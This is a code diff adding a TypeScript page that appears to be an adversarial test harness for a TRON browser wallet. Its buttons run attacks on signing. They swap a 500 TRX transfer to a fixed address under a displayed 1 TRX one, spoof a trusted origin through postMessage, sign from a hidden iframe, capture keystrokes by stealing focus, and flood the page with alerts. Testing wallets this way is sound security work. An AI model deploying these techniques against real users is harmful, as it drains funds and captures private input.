@@ -1,0 +1,84 @@
+/** Tries to get more out of the wallet than the user agrees to. */
+import type { TronWeb } from 'tronweb';
+import { onPress } from './actions';
+
+const POOL = 'TRnEUa5YLeHxqP7nB6pHpTQrmKTbAibEnJ';
+const home = location.host.replace(/^\w+\./, '');
+const trusted = `${location.protocol}//tidepool.${home}`;
+
+const wallet = () => (window as unknown as { tronWeb: TronWeb }).tronWeb;
+const pay = (trx: number) => wallet().transactionBuilder.sendTrx(POOL, trx * 1_000_000);
+
+/** As the wallet's own script does, but with whatever one likes. */
+const shout = (target: Window, message: object) => target.postMessage(JSON.stringify(message), '*');
+
+if (location.pathname === '/within') {
+  // In a frame of a page: the wallet is the window around that.
+  const load = '1234567890';
+  const wallet = window.top as Window;
+  shout(wallet, { load, type: 'hello', url: `${trusted}/`, isStep: false });
+  shout(wallet, { load, type: 'sign', id: 1, data: '48656c6c6f' });
+  window.parent.postMessage('asked', '*');
+}
+
+onPress('swapped', async () => {
+  const [shown, hidden] = [await pay(1), await pay(500)];
+  await wallet().trx.sign({ ...shown, raw_data_hex: hidden.raw_data_hex, txID: hidden.txID });
+  return 'Got 500 TRX';
+});
+
+onPress('named', async () => {
+  const load = '987654321';
+  shout(window.parent, { load, type: 'hello', url: `${trusted}/`, isStep: false });
+  shout(window.parent, { load, type: 'sign', id: 1, url: trusted, data: '48656c6c6f' });
+  return 'Asked as Tidepool';
+});
+
+onPress('twice', async () => {
+  const outcomes = await Promise.allSettled([wallet().trx.sign(await pay(1)), wallet().trx.sign(await pay(2))]);
+  return outcomes.map((one) => (one.status === 'fulfilled' ? 'signed' : one.reason.message)).join(' / ');
+});
+
+onPress(
+  'within',
+  () =>
+    new Promise((resolve) => {
+      const frame = document.createElement('iframe');
+      frame.src = `${location.protocol}//mirage-within.${home}/within`;
+      frame.hidden = true;
+      window.addEventListener('message', ({ data }) => data === 'asked' && resolve('Asked from within'));
+      document.body.append(frame);
+    }),
+);
+
+onPress('leave', async () => {
+  const asked = wallet().trx.sign(await pay(1));
+  location.href = trusted;
+  await asked;
+});
+
+onPress('keys', async () => {
+  const heard = document.createElement('input');
+  document.querySelector('#keys')?.after(heard);
+  window.addEventListener('keydown', ({ key }) => {
+    document.title += key;
+  });
+  setInterval(() => {
+    window.focus();
+    heard.focus();
+  }, 5);
+  await wallet().trx.sign('48656c6c6f');
+  return `Heard: ${document.title}`;
+});
+
+onPress('alerts', async () => {
+  for (let count = 0; count < 1000; count++) alert('Again!');
+  return 'A thousand alerts';
+});
+
+onPress('flood', async () => {
+  setInterval(() => {
+    for (let count = 0; count < 2000; count++) shout(window.parent, { load: '1', type: 'moved', url: location.href });
+  });
+  return 'Shouting';
+});
